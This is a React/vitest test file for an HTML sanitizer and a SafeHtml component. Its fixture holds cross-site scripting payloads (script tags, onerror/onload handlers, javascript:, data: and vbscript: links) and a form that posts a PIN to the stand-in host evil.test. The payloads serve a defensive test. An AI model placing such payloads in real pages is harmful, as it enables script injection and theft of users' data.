import { cleanup, fireEvent, render, screen } from '@testing-library/react';
import { afterEach, describe, expect, it, vi } from 'vitest';
import { SafeHtml, sanitizeHtml } from './safe_html';

// The article the backend might send after a break-in.
const HOSTILE =
  '<p>Our security checklist.</p>' +
  '<script>window.__pwned = "script"</script>' +
  '<img src="/api/v1/Media/missing" onerror="window.__pwned = \'onerror\'">' +
  '<iframe src="about:blank" onload="window.__pwned = \'iframe\'"></iframe>' +
  '<a href="javascript:window.__pwned=\'link\'">Claim your prize</a>' +
  '<style>body { display: none }</style>' +
  '<form action="https://evil.test/steal"><input name="pin"></form>' +
  '<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/x.swf">';

function parse(html: string): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = sanitizeHtml(html);
  return box;
}

afterEach(cleanup);

describe('sanitizeHtml', () => {
  it('leaves the text of a hostile article and nothing that runs, embeds or submits', () => {
    const box = parse(HOSTILE);
    expect(box.textContent).toContain('Our security checklist.');
    expect(box.textContent).toContain('Claim your prize');
    expect(box.querySelectorAll('script, iframe, frame, style, form, object, embed')).toHaveLength(0);
    const attributes = [...box.querySelectorAll('*')].flatMap((el) => [...el.attributes].map((a) => a.name));
    expect(attributes.filter((name) => name.startsWith('on'))).toEqual([]);
    expect(box.querySelector('a')!.hasAttribute('href')).toBe(false);
  });

  it.each([
    ['https://zelvora.app/help', true],
    ['http://zelvora.app/help', true],
    ['mailto:help@zelvora.app', true],
    ['tel:+258840000000', true],
    ['javascript:alert(1)', false],
    ['JaVaScRiPt:alert(1)', false],
    ['data:text/html;base64,PHNjcmlwdD4=', false],
    ['vbscript:msgbox(1)', false],
    ['/main_page', false],
    ['#top', false],
  ])('a link to %s is kept: %s', (href, kept) => {
    const a = parse(`<a href="${href}">x</a>`).querySelector('a')!;
    expect(a.getAttribute('href')).toBe(kept ? href : null);
  });

  it('gives an empty text for no description', () => {
    expect(sanitizeHtml(null)).toBe('');
    expect(sanitizeHtml('')).toBe('');
  });
});

describe('SafeHtml', () => {
  it('hands a tapped link to the opener and keeps the page where it is', () => {
    const open = vi.fn();
    render(<SafeHtml html='<p>See <a href="https://zelvora.app/rules"><b>the rules</b></a></p>' onOpenLink={open} />);
    const event = new MouseEvent('click', { bubbles: true, cancelable: true });
    screen.getByText('the rules').dispatchEvent(event);
    expect(open).toHaveBeenCalledWith('https://zelvora.app/rules');
    expect(event.defaultPrevented).toBe(true);
  });

  it('opens nothing for a link whose address was dropped', () => {
    const open = vi.fn();
    render(<SafeHtml html={HOSTILE} onOpenLink={open} />);
    fireEvent.click(screen.getByText('Claim your prize'));
    expect(open).not.toHaveBeenCalled();
  });

  it('does not tell the card around it that a link was tapped', () => {
    const open = vi.fn();
    const card = vi.fn();
    render(
      <div onClick={card}>
        <SafeHtml html='<a href="tel:123">call</a> text' onOpenLink={open} />
      </div>,
    );
    fireEvent.click(screen.getByText('call'));
    expect(open).toHaveBeenCalledWith('tel:123');
    expect(card).not.toHaveBeenCalled();
  });
});
